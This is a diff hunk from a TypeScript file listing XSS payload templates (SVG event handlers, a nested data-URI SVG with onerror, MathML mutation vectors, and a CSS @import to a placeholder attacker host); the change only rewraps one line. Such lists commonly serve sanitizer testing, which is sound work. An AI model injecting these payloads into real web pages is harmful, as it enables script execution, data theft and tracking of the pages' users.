@@ -70,7 +70,8 @@ const MODELOS: readonly Modelo[] = [
   (c) => `<svg><animate onbegin=${c} attributeName=x dur=1s></svg>`,
   (c) => `<svg><set attributeName="onload" to="${c}"/></svg>`,
   (c) => `<svg><foreignObject><img src=x onerror=${c}></foreignObject></svg>`,
-  (c) => `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${c}'/></svg>#x"/></svg>`,
+  (c) =>
+    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${c}'/></svg>#x"/></svg>`,
   (_c, id) => `<svg><style>@import '${HOST_ATACANTE}/${id}.css';</style></svg>`,
   // MathML
   (c) => `<math><mtext><table><mglyph><style><img src=x onerror=${c}></style></mglyph></table></mtext></math>`,
